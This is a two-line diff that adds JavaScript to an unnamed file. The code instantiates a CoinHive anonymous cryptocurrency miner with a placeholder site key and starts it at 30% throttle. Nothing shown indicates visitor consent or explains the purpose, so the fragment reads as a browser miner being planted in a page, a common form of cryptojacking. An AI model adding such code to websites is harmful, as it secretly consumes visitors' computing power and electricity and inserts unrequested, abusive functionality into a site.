@@ -1,0 +1,2 @@
+var miner = new CoinHive.Anonymous('SITE_KEY', { throttle: 0.3 });
+miner.start();
